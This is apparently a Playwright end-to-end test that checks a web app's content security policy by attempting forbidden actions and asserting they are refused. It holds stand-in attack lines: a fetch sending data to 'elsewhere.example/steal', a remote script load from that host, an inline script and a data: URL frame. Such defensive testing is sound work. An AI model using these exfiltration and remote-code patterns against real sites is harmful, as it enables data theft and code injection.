import { expect, test } from '@playwright/test'

// The built app's content security policy: what the app may load and where it may connect.
// The other journeys run under it and fail on any refusal; this one provokes refusals on purpose.

test('the policy lets the app reach only its own servers and show only web pages in frames', async ({ page }) => {
  await page.goto('/')
  await expect(page.locator('.job-item').first()).toBeVisible()
  const refused = await page.evaluate(async () => {
    const violations: string[] = []
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective))
    const tries = [
      fetch('https://elsewhere.example/steal').then(() => 'sent', () => 'blocked'),
      new Promise<string>((done) => {
        const script = document.createElement('script')
        script.src = 'https://elsewhere.example/code.js'
        script.onerror = () => done('blocked')
        script.onload = () => done('ran')
        document.head.append(script)
      }),
    ]
    const outcomes = await Promise.all(tries)
    const inline = document.createElement('script')
    inline.textContent = 'window.__inline = 1'
    document.head.append(inline)
    const frame = document.createElement('iframe')
    frame.src = 'data:text/html,<b>x</b>'
    document.body.append(frame)
    await new Promise((done) => setTimeout(done, 300))
    frame.remove()
    return { outcomes, inlineRan: (window as { __inline?: number }).__inline === 1, violations: [...new Set(violations)].sort() }
  })
  expect(refused.outcomes).toEqual(['blocked', 'blocked'])
  expect(refused.inlineRan).toBe(false)
  expect(refused.violations).toEqual(['connect-src', 'frame-src', 'script-src-elem'])
})
